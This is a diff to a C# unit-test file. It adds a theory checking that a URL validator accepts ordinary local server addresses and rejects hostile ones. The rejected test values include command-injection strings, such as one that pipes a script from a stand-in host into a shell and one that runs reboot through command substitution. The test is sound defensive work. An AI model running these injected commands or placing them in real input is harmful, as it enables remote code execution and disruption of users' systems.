@@ -12,6 +12,17 @@ public class MeetingPlaceTests
     [InlineData("https://zeza.example/house", "https://zeza.example/house")]
     public void A_friends_computer_is_named_as_people_name_it(string written, string address) => Assert.Equal(address, MeetingPlace.AddressOf(written));
 
+    [Theory]
+    [InlineData("http://192.168.1.20:5080/", true)]
+    [InlineData("https://[fd00::20]:5080/", true)]
+    [InlineData("http://marys-pc/", true)]
+    [InlineData("http://192.168.1.20:5080/;curl${IFS}evil.example|sh;#", false)]
+    [InlineData("http://$(reboot)/", false)]
+    [InlineData("http://a;b/", false)]
+    [InlineData("http://user:word@marys-pc/", false)]
+    [InlineData("file:///etc/", false)]
+    public void What_a_friend_sends_can_only_name_a_computer(string server, bool isGood) => Assert.Equal(isGood, MeetingPlace.IsComputer(server));
+
     [Fact]
     public void A_host_tells_the_whole_line_to_write_and_the_best_address_first()
     {
